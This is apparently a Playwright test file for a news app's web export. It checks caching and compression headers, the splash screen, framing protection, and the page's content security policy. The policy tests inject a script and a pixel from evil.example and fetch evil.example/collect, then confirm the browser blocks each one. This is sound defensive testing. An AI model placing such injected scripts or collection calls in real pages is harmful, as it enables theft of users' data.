// How the export is served and what the page allows: compressed, hashed files cached for
// good and the page never; the page's own splash before the script; a content policy that
// lets the article body and its embeds work and nothing else in; the test seams only on a
// page that asked for them.
import type { APIRequestContext, Browser, Page } from '@playwright/test';

import { expect, seedStorage, signInToken, test } from './fixtures';

const NEWS = '/news/2025/05/12/riverton-water-rate-hearing/';
const FACT_CHECK = "Is Riverton's Water Plant Adding Lithium to Tap Water?";

/** The addresses the exported page loads: its scripts and its splash picture. */
async function pageFiles(request: APIRequestContext, base: string) {
  const page = await (await request.get(`${base}/`)).text();
  const scripts = [...page.matchAll(/<script src="([^"]+)"/g)].map((m) => m[1]);
  const picture = /<img src="([^"]+)"/.exec(page)?.[1];
  expect(scripts.length).toBeGreaterThan(0);
  expect(picture).toMatch(/^\/assets\/.+\.[0-9a-f]{32}\.gif$/);
  return { scripts, picture: picture! };
}

test.describe('served like a site', () => {
  test('compressed, with hashed files cached for a year and the page revalidated', async ({
    request,
    baseURL,
  }) => {
    const { scripts, picture } = await pageFiles(request, baseURL!);
    const immutable = 'public, max-age=31536000, immutable';
    const cases = [
      ...scripts.map((path) => ({ path, cache: immutable, compressed: true })),
      // Pictures are compressed already; only their caching matters.
      { path: picture, cache: immutable, compressed: false },
      { path: '/', cache: 'no-cache', compressed: true },
      { path: '/index.html', cache: 'no-cache', compressed: true },
      { path: NEWS, cache: 'no-cache', compressed: true },
    ];
    for (const c of cases)
      for (const encoding of ['br', 'gzip']) {
        const response = await request.get(`${baseURL}${c.path}`, {
          headers: { 'accept-encoding': encoding },
        });
        const headers = response.headers();
        expect(response.status(), c.path).toBe(200);
        expect(headers['cache-control'], c.path).toBe(c.cache);
        if (c.compressed)
          expect(headers['content-encoding'], `${c.path} ${encoding}`).toBe(encoding);
      }
  });

  test('the page names its language, title and description', async ({ page }) => {
    await page.goto('/');
    await expect(page.locator('html')).toHaveAttribute('lang', 'en');
    await expect(page).toHaveTitle('Quelvo');
    await expect(page.locator('meta[name="description"]')).toHaveAttribute('content', /Quelvo/);
  });

  test("the page draws the splash before its script, and the app's splash lies exactly over it", async ({
    page,
  }) => {
    const pageSplash = page.locator('#page-splash img');
    const appSplash = page.getByTestId('app.splash').locator('img');

    await page.route('**/_expo/**', (route) => route.abort());
    await page.goto('/');
    await expect(pageSplash).toBeVisible();
    await expect
      .poll(() => pageSplash.evaluate((img: HTMLImageElement) => img.complete))
      .toBe(true);
    const drawnByPage = await pageSplash.boundingBox();
    const pictureByPage = await pageSplash.getAttribute('src');

    await page.unroute('**/_expo/**');
    await page.reload();
    await expect(appSplash).toBeVisible();
    expect(await appSplash.boundingBox()).toEqual(drawnByPage);
    expect(new URL(await appSplash.evaluate((img: HTMLImageElement) => img.src)).pathname).toBe(
      pictureByPage,
    );
    // Once the app draws, the page's splash is gone for good, not left under the screens.
    await expect(pageSplash).toBeHidden();
    await expect(page.getByTestId('screen.Welcome')).toBeVisible({ timeout: 15_000 });
    await expect(pageSplash).toBeHidden();
  });
});

/** The policy violations the browser reports from any frame of the page. */
function watchViolations(page: Page): string[] {
  const violations: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy/.test(message.text())) violations.push(message.text());
  });
  return violations;
}

test.describe('the page policy', () => {
  test('the start and an article run without a single violation', async ({
    page,
    request,
    baseURL,
    consoleErrors,
  }) => {
    const violations = watchViolations(page);
    await seedStorage(page, { userToken: (await signInToken(request, baseURL!)).jwt });
    await page.goto(NEWS);
    const body = page.getByTestId('article.body.html.frame').filter({ visible: true });
    await expect(body).toBeVisible({ timeout: 15_000 });
    const frame = (await (await body.elementHandle())!.contentFrame())!;
    await frame.getByRole('link', { name: 'we looked into it here' }).click();
    await expect(page.getByTestId('article.title').filter({ visible: true })).toHaveText(
      FACT_CHECK,
    );
    expect(violations).toEqual([]);
    expect(consoleErrors.filter((text) => /policy/i.test(text))).toEqual([]);
  });

  test("the body's embed loaders and frames are let through, and anything from elsewhere is refused", async ({
    page,
    context,
    request,
    baseURL,
  }) => {
    await context.route('https://video.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>video</title><p>playing</p>' }),
    );
    const violations = watchViolations(page);
    await page.route('**/api/3.3/get_article/url/**', async (route) => {
      const answer = await route.fetch();
      const json = (await answer.json()) as { data: { content: string } };
      json.data.content += `
<blockquote class="instagram-media"><p>a post</p></blockquote>
<div class="fb-post"></div>
<blockquote class="reddit-card"></blockquote>
<iframe src="https://video.example/embed/1" title="A video"></iframe>
<script src="https://evil.example/steal.js"></script>
<img src="https://evil.example/pixel.png" alt="">`;
      await route.fulfill({ response: answer, json });
    });
    await seedStorage(page, { userToken: (await signInToken(request, baseURL!)).jwt });
    await page.goto(NEWS);
    const body = page.getByTestId('article.body.html.frame').filter({ visible: true });
    await expect(body).toBeVisible({ timeout: 15_000 });
    const frame = (await (await body.elementHandle())!.contentFrame())!;

    // The page script found the embeds and asked for each network's loader...
    const loaders = ['connect.facebook.net', 'platform.instagram.com', 'embed.reddit.com'];
    await expect
      .poll(() =>
        frame.evaluate(() =>
          Array.from(document.scripts, (script) => new URL(script.src || 'about:blank').host),
        ),
      )
      .toEqual(expect.arrayContaining(loaders));
    // ...and the embed's own frame is in the body to be judged...
    await expect(frame.locator('iframe[src="https://video.example/embed/1"]')).toHaveCount(1);
    // ...and the policy refused only what came from elsewhere.
    await expect.poll(() => violations.length).toBe(2);
    expect(violations.join('\n')).toContain('https://evil.example/steal.js');
    expect(violations.join('\n')).toContain('https://evil.example/pixel.png');
    for (const host of [...loaders, 'video.example'])
      expect(violations.join('\n')).not.toContain(`https://${host}/`);
  });

  test('the page reaches the service and the assistant, and nothing else', async ({
    page,
    baseURL,
  }) => {
    await page.goto('/');
    await expect(page.getByTestId('screen.Welcome')).toBeVisible({ timeout: 15_000 });
    const reached = await page.evaluate(async (base) => {
      const fetched = async (address: string) =>
        fetch(address).then(
          () => 'reached',
          () => 'refused',
        );
      const socket = await new Promise<string>((resolve) => {
        const ws = new WebSocket(`${base.replace('http', 'ws')}/api/search/ws/policy-check`);
        ws.onopen = () => resolve('reached');
        ws.onerror = () => resolve('refused');
      });
      return {
        api: await fetched(`${base}/api/3.3/get_homepage_articles?1=1`),
        elsewhere: await fetched('https://evil.example/collect'),
        socket,
      };
    }, baseURL!);
    expect(reached).toEqual({ api: 'reached', elsewhere: 'refused', socket: 'reached' });
  });

  test('no other site may frame the app', async ({ page, context, baseURL }) => {
    await context.route('https://framer.example/**', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<iframe src="${baseURL}/" title="the app, framed"></iframe>`,
      }),
    );
    await page.goto('https://framer.example/');
    // The browser puts its own error page in the frame instead of the app.
    await expect.poll(() => page.frames()[1]?.url()).toMatch(/^chrome-error:/);
    expect(await page.frames()[1].locator('#root').count()).toBe(0);
  });
});

const SEAMS = [
  '__quelvoPush',
  '__quelvoBiometric',
  '__quelvoAttribution',
  '__quelvoAnalytics',
] as const;
// The seams whose layers the first screens load; the others come with the screens that use them.
const SEAMS_AT_START = ['__quelvoPush', '__quelvoAnalytics'];

async function seamsOn(page: Page): Promise<Record<string, boolean>> {
  await expect(
    page.getByTestId('screen.HomeScreen').or(page.getByTestId('screen.Welcome')),
  ).toBeVisible({ timeout: 15_000 });
  return page.evaluate(
    (names) =>
      Object.fromEntries(
        names.map((name) => [name, (window as unknown as Record<string, unknown>)[name] != null]),
      ),
    [...SEAMS],
  );
}

async function plainPage(browser: Browser, baseURL: string): Promise<Page> {
  const context = await browser.newContext({ baseURL });
  return context.newPage();
}

test.describe('test seams', () => {
  test('a page that asked for them gets the seams of the layers it loaded', async ({ page }) => {
    await page.goto('/');
    const seams = await seamsOn(page);
    for (const name of SEAMS_AT_START) expect(seams[name], name).toBe(true);
  });

  test('a page that did not ask gets none, and a launch notification put there is ignored', async ({
    browser,
    request,
    baseURL,
  }) => {
    const page = await plainPage(browser, baseURL!);
    const token = (await signInToken(request, baseURL!)).jwt;
    await page.addInitScript(
      ({ token, url }) => {
        if (window.top !== window) return;
        window.localStorage.setItem('userToken', token);
        (window as unknown as Record<string, unknown>).__quelvoLaunchNotification = {
          data: { category: 'OPEN_COMMENT_REPLY_ACTIVITY', article_url: url, article_type: 'news' },
        };
        // Not the flag the app asks for: only `true` counts.
        (window as unknown as Record<string, unknown>).__quelvoTestSeams = 'yes';
      },
      { token, url: NEWS },
    );
    await page.goto('/');
    expect(await seamsOn(page)).toEqual(Object.fromEntries(SEAMS.map((name) => [name, false])));
    await expect(page.getByTestId('screen.HomeScreen')).toBeVisible();
    await expect(page.getByTestId('article.title')).toHaveCount(0);
    await page.context().close();
  });
});
